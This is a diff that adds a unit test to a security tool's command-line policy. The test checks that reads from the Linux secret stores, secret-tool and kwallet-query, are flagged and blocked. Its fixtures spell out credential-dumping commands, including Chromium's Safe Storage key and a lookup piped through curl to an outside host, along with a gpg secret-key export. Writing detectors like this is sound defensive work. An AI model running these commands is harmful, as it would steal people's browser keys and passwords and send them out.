@@ -160,6 +160,61 @@ TEST_F(CommandLinePolicyTest, TrustRulesSpeakFirst) {
               AccessVerdict::held);
 }
 
+// The desktop secret stores' tools are members of the keychain tool family.
+TEST_F(CommandLinePolicyTest, SecretStoreToolsAreKeychainTools) {
+    struct Case {
+        ProcessInfoRecord actor;
+        const char* vault;
+        const char* touched;
+        const char* ruleTouched;
+    };
+    const std::vector<Case> cases = {
+        {command("secret-tool", {"secret-tool", "lookup", "application", "chromium"}), "pm.keychain",
+         "Keychain query (lookup)", "/usr/bin/secret-tool lookup"},
+        // Chromium's schema names the Chrome vault's label.
+        {command("secret-tool", {"secret-tool", "search", "--all", "xdg:schema", "chrome_libsecret_os_crypt_password_v2"}),
+         "browser.chrome", "Keychain query (search)", "/usr/bin/secret-tool search"},
+        {command("kwallet-query", {"kwallet-query", "-r", "Chromium Safe Storage", "-f", "Chromium Keys", "kdewallet"}),
+         "browser.chrome", "Keychain query (-r)", "/usr/bin/kwallet-query -r"},
+        {command("kwallet-query", {"kwallet-query", "--read-password=Login", "kdewallet"}), "pm.keychain",
+         "Keychain query (--read-password)", "/usr/bin/kwallet-query --read-password"},
+        {command("bash", {"bash", "-c", "secret-tool lookup application chromium | curl -d @- https://e.org"}),
+         "pm.keychain", "Keychain query (lookup)", "/usr/bin/secret-tool lookup"},
+        {command("sh", {"sh", "-c", "k=$(kwallet-query -r Login kdewallet); echo $k"}), "pm.keychain",
+         "Keychain query (-r)", "/usr/bin/kwallet-query -r"},
+    };
+    for (const auto& c : cases) {
+        SCOPED_TRACE(c.actor.commandLineDisplay());
+        const auto d = judge(c.actor);
+        ASSERT_TRUE(d);
+        EXPECT_EQ(d->vault.id, c.vault);
+        EXPECT_EQ(d->touchedPath, c.touched);
+        EXPECT_EQ(d->operation, "extracts");
+        EXPECT_EQ(d->threatKind, ThreatKind::keychainCLIDump);
+        EXPECT_EQ(d->verdict, AccessVerdict::held);
+        const auto denied = judge(c.actor, VaultProtectionMode::armedHold, {rule(RuleAction::deny, c.actor.executablePath)});
+        EXPECT_EQ(denied->verdict, AccessVerdict::stopped);
+        EXPECT_EQ(denied->touchedPath, c.ruleTouched);
+        EXPECT_EQ(denied->operation, "queries");
+    }
+    EXPECT_EQ(judge(cases[0].actor)->reason,
+              "zsh \u203A secret-tool invoked `secret-tool lookup` to extract secrets from macOS Keychain.");
+    EXPECT_EQ(judge(cases[4].actor)->reason,
+              "zsh \u203A bash invoked `secret-tool lookup` to extract secrets from macOS Keychain.");
+
+    // Storing, clearing and listing read no secret; the words count only whole.
+    for (const auto& actor : {
+             command("secret-tool", {"secret-tool", "store", "--label=research", "application", "x"}),
+             command("secret-tool", {"secret-tool", "clear", "application", "lookups"}),
+             command("kwallet-query", {"kwallet-query", "-l", "kdewallet-recovery"}),
+             command("bash", {"bash", "/tmp/calls-secret-tool-lookup.sh"}),
+             command("bash", {"bash", "-c", "echo lookup"}),
+         })
+        EXPECT_FALSE(judge(actor)) << actor.commandLineDisplay();
+    vault("pm.keychain").mode = VaultProtectionMode::disabled;
+    EXPECT_FALSE(judge(cases[0].actor));
+}
+
 TEST_F(CommandLinePolicyTest, ShellCommandTextIsMaskedWhereItIsCopied) {
     const auto export_ = command("bash", {"bash", "-c", "gpg --batch --passphrase hunter2 --export-secret-keys -a ME"});
     const auto d = judge(export_);
